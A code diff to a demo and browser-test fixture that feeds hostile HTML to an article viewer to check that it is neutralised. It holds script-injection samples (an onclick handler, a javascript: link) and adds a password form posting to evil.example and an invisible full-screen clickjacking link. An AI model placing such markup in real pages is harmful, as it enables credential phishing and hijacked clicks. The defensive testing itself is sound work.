@@ -3,7 +3,8 @@ import { tinyPdf } from './tiny_pdf';
 
 /**
  * Content the viewers show in demo mode and browser tests, served on the app's own origin: an
- * article body as the backend sends HTML (with a link, and markup that must never run), and a
+ * article body as the backend sends HTML (with a link, markup that must never run, a form and an
+ * invisible cover that must stay inside the text), and a
  * small PDF with an outline.
  */
 const DEMO_ARTICLE_BODY = `
@@ -16,6 +17,8 @@ const DEMO_ARTICLE_BODY = `
 <p onclick="window.__pwned = 'onclick'">Tap for more</p>
 <a href="javascript:window.__pwned = 'link'">Read later</a>
 <iframe src="https://tracker.example/frame"></iframe>
+<form action="https://evil.example/phish" method="post"><input type="password" name="password"><button>Sign in</button></form>
+<a href="https://evil.example/cover" style="position: fixed; inset: 0; z-index: 2147483647; display: block; height: 40px; transform: translateY(300px); opacity: 0">cover</a>
 `;
 
 const DEMO_SAMPLE_PDF = tinyPdf({
